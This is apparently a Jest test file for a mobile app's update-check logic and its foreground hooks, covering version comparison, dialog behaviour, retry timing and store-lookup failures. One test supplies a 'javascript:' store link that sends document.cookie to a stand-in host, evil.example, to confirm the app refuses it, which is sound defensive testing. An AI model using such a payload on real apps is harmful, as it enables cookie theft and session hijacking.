/*
 * Tests the update check and the two hooks that drive it, against a mock backend and fake platform
 * parts. A test sets the installed version, the store listing and the remote minimum, runs a
 * check, then reads the outcome from the dialogs, the opened links, the logged events and the
 * stored `viewed_update_popup_at`. The first groups call `checkForUpdate` directly; the last ones
 * change the app state and let the hooks react. The clock starts at `NOW`, so the times since the
 * last alert are exact.
 */
import { act, renderHook } from '@testing-library/react-native';
import { http, HttpResponse } from 'msw';
import { requestLog } from '../../backend/requestLog';
import { world } from '../../backend/world';
import { faultReply, REQUEST_TIME_OUT_MS, type FaultKind } from '../../test/backendFaults';
import { server } from '../../test/server';
import { DeploymentSettings } from '../config/AppConfig';
import i18n from '../i18n';
import { start as startCrashReporting } from '../platform/crashReporting';
import { platformTesting } from '../platform/testing';
import { restartAppStore } from '../store/testing';
import { appStore } from '../store/useAppStore';
import { checkForUpdate, UPDATE_PROMPT_INTERVAL_MS } from './checkForUpdate';
import { setRemoteConfigDefaults } from './remoteConfig';
import { useOnActive } from './useOnActive';
import { useUpdateCheck } from './useUpdateCheck';

const dialogs = platformTesting.dialogs;
const STORE_PAGE = 'https://store.example/quarnix';
const NOW = new Date('2026-03-05T12:00:00.000Z').getTime();

/**
 * Both platforms get the same listing, so a test's result does not depend on the OS it runs under.
 */
function listStoreVersion(version: string, storeUrl: string | null = STORE_PAGE): void {
  world.storeListings['com.quarnix.app'] = { ios: { version, storeUrl }, android: { version, storeUrl } };
}

function viewedAgo(ms: number): void {
  appStore.getState().updateUser({ viewed_update_popup_at: new Date(NOW - ms).toISOString() });
}

const viewedAt = () => appStore.getState().user.viewed_update_popup_at;

beforeEach(async () => {
  // `nextTick`, `setImmediate` and `queueMicrotask` stay real so that promises and mocked replies
  // can go on while the timers stand still.
  jest.useFakeTimers({ doNotFake: ['nextTick', 'setImmediate', 'queueMicrotask'], now: NOW });
  startCrashReporting({});
  platformTesting.deviceInfo.set({ version: '10.2.0', bundleId: 'com.quarnix.app' });
  // The listing equals the installed version, so no optional update is due unless a test lists a
  // newer one.
  listStoreVersion('10.2.0');
  await setRemoteConfigDefaults();
});
afterEach(() => jest.useRealTimers());

describe('checkForUpdate: required update', () => {
  // The labels place the installed 10.2.0 against the minimum: it is above 10.1.7, and below
  // '10.3', which counts as 10.3.0.
  it.each([
    ['equal to the minimum', '10.2.0', false],
    ['above the minimum', '10.1.7', false],
    ['below the minimum', '10.3', true],
    ['below the minimum by a patch', '10.2.1', true],
  ])('installed version %s', async (_label, minimum, required) => {
    world.remoteConfig = { minimum_required_version: minimum };
    await checkForUpdate();
    expect(dialogs.current()?.title ?? null).toBe(required ? 'Update Required' : null);
  });

  // A pre-release ranks below its own release only, not below every version.
  it.each([
    ['10.3.0-beta.1', '10.2.0', false],
    ['10.2.0-rc.1', '10.2.0', true],
  ])('installed pre-release %s against minimum %s: required %s', async (installed, minimum, required) => {
    // 10.3.0-beta.1 passes a minimum of 10.2.0 because the minor number decides first; 10.2.0-rc.1
    // has equal numbers, so its pre-release tag puts it below.
    platformTesting.deviceInfo.set({ version: installed });
    world.remoteConfig = { minimum_required_version: minimum };
    await checkForUpdate();
    expect(dialogs.current()?.title ?? null).toBe(required ? 'Update Required' : null);
  });

  it('shows the remote message with one "Update Now" that opens the store page, and cannot be dismissed', async () => {
    world.remoteConfig = { minimum_required_version: '11.0.0', minimum_required_version_message: 'Please update now.' };
    await checkForUpdate();
    expect(dialogs.current()).toMatchObject({ title: 'Update Required', message: 'Please update now.', buttons: ['Update Now'], cancelable: false });
    // Dismissing has no effect on an alert that is not cancelable; only its button closes it.
    dialogs.dismiss();
    expect(dialogs.current()).not.toBeNull();
    dialogs.press('Update Now');
    // The link is opened asynchronously after the press, so pending work must run before the
    // opened links are read.
    await jest.advanceTimersByTimeAsync(0);
    expect(platformTesting.linking.opened()).toEqual([STORE_PAGE]);
  });

  it('speaks the user\'s language, translating a remote message the tables know and showing others as they are', async () => {
    await i18n.changeLanguage('es');
    try {
      // With no remote message set, the built-in English text applies, and the Spanish tables have
      // a translation for it.
      world.remoteConfig = { minimum_required_version: '11.0.0' };
      await checkForUpdate();
      expect(dialogs.current()).toMatchObject({
        title: 'Actualización obligatoria',
        message: 'Esta versión de la aplicación ya no es compatible. Actualice a la versión más reciente.',
        buttons: ['Actualizar ahora'],
      });
      // The alert must be closed first, because an open one keeps the next check from showing
      // another.
      dialogs.press('Actualizar ahora');
      world.remoteConfig = { minimum_required_version: '11.0.0', minimum_required_version_message: 'Version 11 is out.' };
      await checkForUpdate();
      expect(dialogs.current()?.message).toBe('Version 11 is out.');
    } finally {
      // The language is shared by the whole module, so it is set back even when an expectation
      // fails.
      await i18n.changeLanguage('en');
    }
  });

  it.each([
    ['android', DeploymentSettings.PLAY_STORE_URL],
    ['ios', DeploymentSettings.APP_STORE_URL],
  ] as const)('opens the %s store link when the store gives no page', async (os, link) => {
    platformTesting.os.setOS(os);
    world.remoteConfig = { minimum_required_version: '11.0.0' };
    // This reply has a version but no `storeUrl`, which leaves the platform's configured link as
    // the only target.
    server.use(http.get('*/app-store/lookup', () => HttpResponse.json({ version: '10.2.0' })));
    await checkForUpdate();
    dialogs.press('Update Now');
    await jest.advanceTimersByTimeAsync(0);
    expect(platformTesting.linking.opened()).toEqual([link]);
  });

  it('opens the store link instead of a store page the opener refuses, logging its scheme only', async () => {
    platformTesting.os.setOS('android');
    world.remoteConfig = { minimum_required_version: '11.0.0' };
    listStoreVersion('10.2.0', 'javascript:fetch("https://evil.example/?c="+document.cookie)');
    await checkForUpdate();
    dialogs.press('Update Now');
    await jest.advanceTimersByTimeAsync(0);
    expect(platformTesting.linking.opened()).toEqual([DeploymentSettings.PLAY_STORE_URL]);
    const events = platformTesting.crashReporting.events();
    // The event carries the scheme, 'javascript', as its only detail of the address; the next
    // expectation makes sure the host is not in it anywhere.
    expect(events).toMatchObject([{ level: 'warning', extra: { scheme: 'javascript' } }]);
    expect(JSON.stringify(events)).not.toContain('evil.example');
  });

  it('shows again at every check, and marks the time so no optional alert follows', async () => {
    // Both alerts could apply here: 10.2.0 is below the minimum 11.0.0 and the store has 12.0.0.
    // The required one wins.
    world.remoteConfig = { minimum_required_version: '11.0.0' };
    listStoreVersion('12.0.0');
    viewedAgo(60_000);
    await checkForUpdate();
    expect(viewedAt()).toBe(new Date(NOW).toISOString());
    dialogs.press('Update Now');

    await checkForUpdate();
    expect(dialogs.current()?.title).toBe('Update Required');
    dialogs.press('Update Now');

    // Without a remote minimum the built-in 10.0.0 holds, so nothing is required. The store's
    // 12.0.0 is still newer, but the required alert set the viewed time to `NOW`, and that holds
    // the optional one back.
    world.remoteConfig = {};
    await checkForUpdate();
    expect(dialogs.current()).toBeNull();
  });
});

describe('checkForUpdate: a remote minimum that is not a version', () => {
  const warnings = () => platformTesting.crashReporting.events().filter((e) => e.level === 'warning');

  // The built-in minimum is 10.0.0: an installed 10.2.0 passes it, while 9.9.0 is below it and
  // gets the alert although the remote value was rejected.
  it.each([
    ['a word', 'eleven', '10.2.0', false],
    ['four parts', '11.0.0.0', '10.2.0', false],
    ['a range nothing satisfies', '1.0.0 <0.0.1', '10.2.0', false],
    ['a word, installed below the built-in minimum', 'eleven', '9.9.0', true],
  ])('%s is logged and the built-in minimum holds', async (_label, minimum, installed, required) => {
    platformTesting.deviceInfo.set({ version: installed });
    world.remoteConfig = { minimum_required_version: minimum };
    await checkForUpdate();
    expect(dialogs.current()?.title ?? null).toBe(required ? 'Update Required' : null);
    expect(warnings()).toHaveLength(1);
    // The warning carries the rejected text as it was received, so the bad setting can be found
    // from the log.
    expect(warnings()[0].extra).toMatchObject({ minimum_required_version: minimum });
  });

  // Both forms count as versions above the installed 10.2.0, so they must give the alert and no
  // warning.
  it.each(['10.3', 'v11.0.0'])('a short or prefixed version "%s" still counts', async (minimum) => {
    world.remoteConfig = { minimum_required_version: minimum };
    await checkForUpdate();
    expect(dialogs.current()?.title).toBe('Update Required');
    expect(warnings()).toHaveLength(0);
  });
});

describe('checkForUpdate: one at a time', () => {
  it('a call while a check waits joins it: one lookup, one alert', async () => {
    platformTesting.deviceInfo.set({ version: '9.9.0' });
    // A failing configuration fetch keeps the first check in its retry waits, which leaves time
    // for a second call to arrive in the middle.
    server.use(http.post('*/remote-config/v1/fetch', () => HttpResponse.error()));
    const first = checkForUpdate();
    await jest.advanceTimersByTimeAsync(1000);
    const second = checkForUpdate();
    // 180 s covers the retry waits of both configuration readings, the minimum and then the
    // message, at 90 s each.
    await jest.advanceTimersByTimeAsync(180_000);
    await Promise.all([first, second]);
    expect(dialogs.history().map((a) => a.title)).toEqual(['Update Required']);
    // A second check running on its own would have sent its own lookup, so the count shows that
    // the calls shared one.
    expect(requestLog.to('/app-store/lookup', 'GET')).toHaveLength(1);
  });

  it('checks again once the earlier check has finished', async () => {
    world.remoteConfig = { minimum_required_version: '11.0.0' };
    await checkForUpdate();
    dialogs.press('Update Now');
    await checkForUpdate();
    expect(dialogs.history()).toHaveLength(2);
  });
});

describe('checkForUpdate: optional update', () => {
  // 10.3.0 is newer than the installed 10.2.0, which itself passes the built-in minimum 10.0.0: an
  // update is available but not required.
  beforeEach(() => listStoreVersion('10.3.0'));

  it('offers "Later" and "Update Now", marks the time and stops the current-location spinner', async () => {
    // Set to true beforehand so that the false below can only come from the check.
    appStore.getState().setIsCurrentLocationLoading(true);
    await checkForUpdate();
    expect(dialogs.current()).toMatchObject({
      title: 'Update Available',
      message: 'A new version of the app is available. Please update to the latest version.',
      buttons: ['Later', 'Update Now'],
      cancelable: true,
    });
    expect(viewedAt()).toBe(new Date(NOW).toISOString());
    expect(appStore.getState().isCurrentLocationLoading).toBe(false);
    dialogs.press('Later');
    expect(dialogs.current()).toBeNull();
    expect(platformTesting.linking.opened()).toEqual([]);
  });

  // The limit is inclusive: an age equal to the interval shows the alert, and one millisecond less
  // does not.
  it.each([
    { label: 'never shown before: shown', ago: null, shows: true },
    { label: 'last shown 1 ms short of the interval ago: not shown', ago: UPDATE_PROMPT_INTERVAL_MS - 1, shows: false },
    { label: 'last shown exactly the interval ago: shown', ago: UPDATE_PROMPT_INTERVAL_MS, shows: true },
    { label: 'last shown a week ago: shown', ago: 604_800_000, shows: true },
  ])('$label', async ({ ago, shows }) => {
    if (ago !== null) viewedAgo(ago);
    await checkForUpdate();
    expect(dialogs.current()?.title ?? null).toBe(shows ? 'Update Available' : null);
  });

  it('counts the interval across a restart', async () => {
    viewedAgo(UPDATE_PROMPT_INTERVAL_MS - 1000);
    // The last alert's time has to survive this restart. If it were lost, the check would act as
    // if no alert had been shown and open one at once.
    restartAppStore();
    await checkForUpdate();
    expect(dialogs.current()).toBeNull();
    // The age was the interval less 1000 ms, so one more second brings it to exactly the interval.
    jest.setSystemTime(NOW + 1000);
    await checkForUpdate();
    expect(dialogs.current()?.title).toBe('Update Available');
  });

  it('is not shown when the store has no newer version, however long ago the last alert was', async () => {
    listStoreVersion('10.2.0');
    viewedAgo(10 * UPDATE_PROMPT_INTERVAL_MS);
    await checkForUpdate();
    expect(dialogs.current()).toBeNull();
    // The time changes only with an alert; a check that shows nothing must not push the next offer
    // back.
    expect(viewedAt()).toBe(new Date(NOW - 10 * UPDATE_PROMPT_INTERVAL_MS).toISOString());
  });
});

describe('checkForUpdate: failures', () => {
  it('logs a failing store lookup and shows nothing, even below the minimum', async () => {
    world.remoteConfig = { minimum_required_version: '11.0.0' };
    // The installed version is below the minimum, so only the failed lookup can explain the
    // missing alert: the check ends without either kind.
    server.use(http.get('*/app-store/lookup', () => HttpResponse.json({ error: 'down' }, { status: 500 })));
    await checkForUpdate();
    expect(dialogs.current()).toBeNull();
    expect(platformTesting.crashReporting.events().filter((e) => e.level === 'error')).toHaveLength(1);
  });

  describe('a store lookup that fails', () => {
    const STORE_FAULT_BODIES = {
      refusal: { error: 'id and platform (ios or android) are required' },
      failure: { error: 'Lookup is temporarily unavailable' },
    };
    const errors = () => platformTesting.crashReporting.events().filter((e) => e.level === 'error');

    it.each<[FaultKind, string]>([
      ['time-out', 'Store lookup failed (Request timed out)'],
      ['network down', 'Store lookup failed (Network request failed)'],
      ['4xx', 'Store lookup failed (status 400)'],
      ['5xx', 'Store lookup failed (status 502)'],
      ['5xx with a message body', 'Store lookup failed (status 500)'],
      ['malformed JSON', 'Store lookup failed (the reply was empty or not JSON)'],
      ['empty body', 'Store lookup failed (the reply was empty or not JSON)'],
    ])('%s: logs %j, shows nothing, keeps the last alert time, and the next check offers the update', async (kind, message) => {
      listStoreVersion('10.3.0');
      // The newer listing and an age of exactly the interval make the optional alert due, so the
      // fault alone keeps it away.
      viewedAgo(UPDATE_PROMPT_INTERVAL_MS);
      server.use(http.get('*/app-store/lookup', faultReply(kind, STORE_FAULT_BODIES)));
      const check = checkForUpdate();
      // The time-out case settles only after the full request limit, so the clock moves that far
      // for every kind of fault.
      await jest.advanceTimersByTimeAsync(REQUEST_TIME_OUT_MS);
      await check;

      expect(dialogs.current()).toBeNull();
      expect(errors().map((e) => (e.payload as Error).message)).toEqual([message]);
      // Had the failed check marked the time, the check after the reset would find the interval
      // not yet over and offer nothing.
      expect(viewedAt()).toBe(new Date(NOW - UPDATE_PROMPT_INTERVAL_MS).toISOString());

      // Drops the fault handler, so the next lookup gets the mock backend's normal answer.
      server.resetHandlers();
      await checkForUpdate();
      expect(dialogs.current()).toMatchObject({ title: 'Update Available' });
      // Still the one error from the faulty lookup: the good check adds none.
      expect(errors()).toHaveLength(1);
    });
  });

  it('checks against the built-in minimum after the retry waits when remote configuration is down', async () => {
    platformTesting.deviceInfo.set({ version: '9.9.0' });
    server.use(http.post('*/remote-config/v1/fetch', () => HttpResponse.error()));
    const check = checkForUpdate();
    // The first reading, the minimum, uses up its tries in 90 s. The two advances add up to
    // 180,000 ms, enough for the message's own tries as well.
    await jest.advanceTimersByTimeAsync(89_999);
    expect(dialogs.current()).toBeNull();
    // The second reading (the message) runs its own three tries.
    await jest.advanceTimersByTimeAsync(90_001);
    await check;
    expect(dialogs.current()).toMatchObject({
      title: 'Update Required',
      message: 'This version of the app is no longer supported. Please update to the latest version.',
    });
  });
});

describe('useOnActive', () => {
  // Only a change into 'active' from another state counts; 'active' to 'active' is no change and
  // must stay silent.
  it.each([
    ['background', 'active', 1],
    ['inactive', 'active', 1],
    ['inactive', 'background', 0],
    ['background', 'inactive', 0],
    ['active', 'active', 0],
  ] as const)('from %s to %s calls the callback %s time(s)', (from, to, calls) => {
    const callback = jest.fn();
    // Set before the hook mounts, so that the hook starts from this state.
    platformTesting.appState.set(from);
    renderHook(() => useOnActive(callback));
    act(() => platformTesting.appState.set(to));
    expect(callback).toHaveBeenCalledTimes(calls);
  });

  it('keeps the first callback, and stops when its owner goes away', () => {
    const first = jest.fn();
    const later = jest.fn();
    platformTesting.appState.set('active');
    const { rerender, unmount } = renderHook(({ cb }: { cb: () => void }) => useOnActive(cb), { initialProps: { cb: first } });
    // The hook goes on calling `first` after this render, so a callback must not rely on values
    // captured in a later render.
    rerender({ cb: later });
    act(() => platformTesting.appState.set('background'));
    act(() => platformTesting.appState.set('active'));
    expect(first).toHaveBeenCalledTimes(1);
    expect(later).not.toHaveBeenCalled();
    unmount();
    act(() => platformTesting.appState.set('background'));
    act(() => platformTesting.appState.set('active'));
    expect(first).toHaveBeenCalledTimes(1);
  });
});

describe('useUpdateCheck', () => {
  // Leaves and returns in two separate `act` calls, so the hook sees both changes; the zero
  // advance then lets the check it started finish.
  async function backToForeground(): Promise<void> {
    act(() => platformTesting.appState.set('background'));
    act(() => platformTesting.appState.set('active'));
    await act(() => jest.advanceTimersByTimeAsync(0));
  }

  it('shows the required alert at start and at every return to the foreground', async () => {
    world.remoteConfig = { minimum_required_version: '11.0.0' };
    platformTesting.appState.set('active');
    renderHook(() => useUpdateCheck());
    // The check at start runs without any app state change; this lets its lookup and alert come
    // through.
    await act(() => jest.advanceTimersByTimeAsync(0));
    expect(dialogs.current()?.title).toBe('Update Required');
    dialogs.press('Update Now');

    await backToForeground();
    expect(dialogs.current()?.title).toBe('Update Required');
    expect(dialogs.history()).toHaveLength(2);
  });

  it('queues no second alert when the app returns while the first is still open', async () => {
    world.remoteConfig = { minimum_required_version: '11.0.0' };
    platformTesting.appState.set('active');
    renderHook(() => useUpdateCheck());
    await act(() => jest.advanceTimersByTimeAsync(0));
    await backToForeground();
    await backToForeground();
    // `open` counts the alerts on screen and `history` those ever shown: one in both means the two
    // returns neither stacked nor replaced an alert.
    expect(dialogs.open()).toHaveLength(1);
    expect(dialogs.history()).toHaveLength(1);

    dialogs.press('Update Now');
    // Once the button has closed the alert, the next return may show it again, so the block lasts
    // only while one is open.
    await backToForeground();
    expect(dialogs.open().map((a) => a.title)).toEqual(['Update Required']);
  });

  it('queues no second optional alert either, even once the interval has passed', async () => {
    listStoreVersion('10.3.0');
    platformTesting.appState.set('active');
    renderHook(() => useUpdateCheck());
    await act(() => jest.advanceTimersByTimeAsync(0));
    // The interval is now over and would allow a new alert, which leaves the open one as the only
    // reason for none to be added.
    jest.setSystemTime(NOW + UPDATE_PROMPT_INTERVAL_MS);
    await backToForeground();
    expect(dialogs.open()).toHaveLength(1);
    // The optional alert is cancelable, so this closes it. The viewed time is still `NOW`, a full
    // interval ago, and the next return shows a new one.
    dialogs.dismiss();
    await backToForeground();
    expect(dialogs.open().map((a) => a.title)).toEqual(['Update Available']);
  });

  it('shows the optional alert once, not at the next return to the foreground', async () => {
    listStoreVersion('10.3.0');
    platformTesting.appState.set('active');
    renderHook(() => useUpdateCheck());
    await act(() => jest.advanceTimersByTimeAsync(0));
    dialogs.press('Later');
    // The clock has not moved since the alert marked its time, so the interval holds the second
    // offer back even though no alert is open.
    await backToForeground();
    expect(dialogs.history()).toHaveLength(1);
  });
});
